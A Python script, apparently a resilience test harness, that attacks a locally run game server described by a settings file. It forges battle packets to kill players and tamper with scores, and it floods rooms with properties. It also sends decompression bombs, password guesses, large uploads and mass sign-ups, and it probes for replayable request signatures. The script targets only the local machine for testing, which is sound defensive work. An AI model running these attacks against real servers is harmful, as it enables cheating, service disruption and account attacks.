#!/usr/bin/env python3
"""attacks.py SETTINGS ATTACK: attacks the server of that settings file for its clients, on this machine, from 127.0.0.9.

Prints "attacking" once the attack is under way, and ends after five minutes.
"""
import base64, functools, hashlib, http.client, itertools, json, os, re, ssl, struct, sys, threading, time, urllib.parse, zlib

settings = json.load(open(sys.argv[1]))
WEB = urllib.parse.urlparse(settings["serversList"]["profileServerList"][0]["endpointHttps"]).port
ROOMS = settings["realtime"]["nakamaConfig"]["regions"][0]["port"]
TLS = ssl._create_unverified_context()
END = time.time() + 300


# ---- requests


def connect(port):
    return http.client.HTTPSConnection(
        "127.0.0.1", port, timeout=30, source_address=("127.0.0.9", 0), context=TLS)


def ask(port, path, body, headers={}):
    line = connect(port)
    line.request("POST", path, body, headers)
    answer = line.getresponse().read()
    line.close()
    return json.loads(answer)


def prepare(path, **fields):
    """What `ask` needs for a signed request."""
    body = urllib.parse.urlencode(fields).encode()
    return WEB, path, body, {"X-SIGNATURE": hashlib.sha512(settings["requests"]["salt"].encode() + body).hexdigest()}


def new_account():
    return ask(*prepare("/options/load"))


# ---- rooms


def encode(value):
    if value is None: return b"\0"
    if isinstance(value, bytes) and len(value) == 1: return b"\2" + value
    if isinstance(value, bytes): return b"\x0a\x41" + struct.pack(">I", len(value)) + value  # an event of the battle
    if isinstance(value, bool): return b"\1" + bytes([value])
    if isinstance(value, int): return b"\3" + struct.pack(">i", value)
    if isinstance(value, float): return b"\6" + struct.pack(">d", value)
    if isinstance(value, str): return b"\7" + struct.pack(">I", len(value)) + value.encode()
    if isinstance(value, list): return b"\x09" + struct.pack(">I", len(value)) + b"".join(map(encode, value))
    return b"\x0e" + table(value)


def table(pairs):
    """Numbers as keys are codes of one byte."""
    keys = {key: b"\2" + bytes([key]) if isinstance(key, int) else encode(key) for key in pairs}
    return struct.pack(">I", len(pairs)) + b"".join(keys[key] + encode(value) for key, value in pairs.items())


def operation(code, parameters):
    return bytes([64, code]) + table(parameters)


class Member:
    """A player in a room, without a game."""

    def __init__(self, account, code, choice):
        """Takes part in the room that the operation finds or opens."""
        self.is_inside = False
        device = urllib.parse.urlencode({"serverKey": settings["realtime"]["serverKey"], "device": "0123456789"})
        token = ask(ROOMS, "/session", device, {"Content-Type": "application/x-www-form-urlencoded"})["token"]
        line = connect(ROOMS)
        line.connect()
        self.socket = line.sock
        key = base64.b64encode(os.urandom(16)).decode()
        self.socket.sendall((f"GET /socket HTTP/1.1\r\nHost: x\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
                             f"Sec-WebSocket-Key: {key}\r\nSec-WebSocket-Version: 13\r\nX-Socket-Token: {token}\r\n\r\n").encode())
        self.wait_for(b"\r\n\r\n")

        user = {8: {253: str(account["playerId"])}, 11: account["token"]}
        self.send(1, base64.b64encode(operation(code, {**choice, **user})), b"photon_master")
        answer = base64.b64decode(self.wait_for(rb"[A-Za-z0-9+/]{20,}={0,2}")[0])
        match = re.search(rb"MatchID\x07....([0-9a-zA-Z_.-]+)", answer, re.S)
        if not match: raise ValueError(f"no room: {answer}")
        self.send(2, match[1])
        self.wait_for(b"\5")
        self.send(4, operation(226, user))
        self.wait_for(b"\x41\xe2\0\0")
        self.is_inside = True

    def wait_for(self, pattern):
        self.socket.settimeout(30)
        received = b""
        while not (found := re.search(pattern, received)):
            more = self.socket.recv(1 << 16)
            if not more: raise ConnectionError(f"closed instead of {pattern}")
            received += more
        return found

    def send(self, kind, payload, name=b""):
        self.send_frame(2, struct.pack(">BIB", kind, 101, len(name)) + name + payload)

    def send_frame(self, kind, text):
        size = bytes([128 | len(text)]) if len(text) < 126 else struct.pack(">BH", 254, len(text))
        self.socket.settimeout(30)
        self.socket.sendall(bytes([128 | kind]) + size + bytes(4) + text)
        if not self.is_inside: return
        self.socket.settimeout(0)
        try:
            while self.socket.recv(1 << 18): pass  # nobody reads that
        except ssl.SSLWantReadError: pass

    def write(self, changes, actor=0):
        self.send(4, operation(252, {1: actor, 7: changes}))


# ---- the attacks


def repeat(actions):
    """Does each on a thread of its own until the end, whatever the server answers."""
    def work(action):
        while time.time() < END:
            try: action()
            except (OSError, ValueError, http.client.HTTPException): time.sleep(0.05)
    threads = [threading.Thread(target=work, args=[action], daemon=True) for action in actions]
    for thread in threads: thread.start()
    print("attacking", flush=True)
    for thread in threads: thread.join()


def rooms():
    """A member without a soldier kills the players and spoils their battle. Silent masters of empty rooms wait for more."""
    battle = {"mp": 701, "gm": 1}
    account = new_account()
    member = Member(account, 225, {7: battle})

    def spoil():
        for victim in 1, 2:
            hit_by_mine = struct.pack("<5i3f", 1300, victim, 10_000, 900, 4, 0, 0, 0)
            member.send(4, operation(253, {2: b"\1", 245: hit_by_mine}))
        for change in {"ct": -1e9}, {"spid": account["playerId"]}, {"bttdr901": 1e-9, "btat901": 1_000_000}:
            member.write(change)
        member.write({"ping": 0, "averagePing": 0}, 3)
        time.sleep(1)

    def wait_silently(master):
        master.send_frame(9, b"")
        time.sleep(3)

    masters = [Member(new_account(), 226, {255: f"trap {level}", 10: b"\1", 7: {**battle, "lv": level},
                                           13: ["mp", "gm", "lv"]}) for level in range(1, 9)]
    repeat([spoil, *(functools.partial(wait_silently, master) for master in masters)])


def tables():
    """Twenty rooms have 6,000 properties each, of which 900 change at a time."""
    members = [Member(new_account(), 226, {255: f"table {i}", 10: b"\1"}) for i in range(20)]
    for first in range(0, 6000, 900):
        for member in members: member.write({f"{i:x}": True for i in range(first, first + 900)})
        time.sleep(0.5)

    def change(member):
        for value in None, True:
            member.write({f"{i:x}": value for i in range(900)})
            time.sleep(0.6)

    repeat([functools.partial(change, member) for member in members])


def requests():
    """Bodies of 2 KB that unpack to 2 MB, guessed passwords, pictures of 500 KB, a social network's names, accounts."""
    numbers, token = itertools.count(1), new_account()["token"]
    port, path, body, headers = prepare("/player/log", message="a" * 2_000_000)
    packed = port, path, zlib.compress(body), {**headers, "Content-Encoding": "deflate"}
    guess = prepare("/player/login", email="a@example.com", password="swordfish", token=token)
    picture = base64.b64encode(b"\xff\xd8\xff" + bytes(500_000)).decode()

    def share():
        return ask(*prepare("/upload/screenshot", image=picture, token=token, requestNum=next(numbers)))

    def sign_in():
        ask(*prepare("/networks/signIn", network="vk", name=f"n{next(numbers)}", device="d" * 20))

    if "url" not in share(): raise ValueError("no picture was taken")
    repeat([lambda: ask(*packed), lambda: ask(*guess)] * 50 + [share, sign_in, new_account] * 4)


def strangers():
    """Know only the address. Whatever they get signed, they send back as a request of their own. It ends at once."""
    paths = ["/", "/servers.json", "/options/load", "/options/photon", "/player/login", "/player/pageKey", "/nowhere",
             "/public/", "/public/profile/myClan", "/public/resetPassword/", "/public/kits/a.png", "/networks/signIn",
             "/networks/vk/method/users.get", "/networks/pictures/1", "/json/1.3/setTags", "/%00", "/session", "/socket"]
    texts = ["", "device=0123456789abcdef&email=a@example.com&password=swordfish"]
    for port, path, text, method in itertools.product((WEB, ROOMS), paths, texts, ("GET", "HEAD", "POST")):
        line = connect(port)
        line.request(method, path, text, {"X-SIGNATURE": text})
        answer = line.getresponse()
        body, signature = answer.read(), answer.getheader("X-SIGNATURE")
        line.close()
        if b'"token"' in body: raise ValueError(f"{method} {path} gives a token: {body}")
        if signature is None: continue
        for signed in body, text.encode() + body:
            line = connect(WEB)
            line.request("POST", "/options/load", signed, {"X-SIGNATURE": signature})
            status = line.getresponse().status
            line.close()
            if status != 403: raise ValueError(f"{method} {path} signs requests of strangers")
    print("strangers have got nothing")


{"rooms": rooms, "tables": tables, "requests": requests, "strangers": strangers}[sys.argv[2]]()
